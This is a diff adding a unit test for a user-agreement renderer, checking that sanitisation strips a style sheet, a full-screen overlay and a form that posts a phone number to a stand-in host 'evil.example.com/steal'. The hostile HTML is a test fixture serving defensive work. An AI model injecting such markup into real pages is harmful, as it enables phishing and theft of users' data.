@@ -35,6 +35,19 @@ describe('the local agreement document', () => {
     expect(content(doc).innerHTML).not.toMatch(/script|onerror|alert/);
   });
 
+  it('is sanitised as the rest of the app: no style sheet, no form posting elsewhere, no full-screen layer', () => {
+    const doc = emptyPage();
+    const maincontent =
+      '<h2>第一条</h2><p>条款<strong>加粗</strong></p><style>.content{display:none}</style>' +
+      '<form action="https://evil.example.com/steal" method="post"><input name="phone"><button>同意</button></form>' +
+      '<div style="position:fixed;inset:0;z-index:2147483647" class="content">盖住全屏</div>';
+    renderAgreement({ status: 200, body: { code: '200', msg: 'ok', data: { name: '用户协议', maincontent } } }, doc);
+    const area = content(doc);
+    expect(area.querySelector('strong')?.textContent).toBe('加粗');
+    expect(area.querySelector('style, form, input, button, [style], [class]')).toBeNull();
+    expect(area.textContent).toBe('第一条条款加粗盖住全屏');
+  });
+
   it.each([
     ['a code other than "200"', answer('500')],
     ['the number 200 as code', answer(200)],
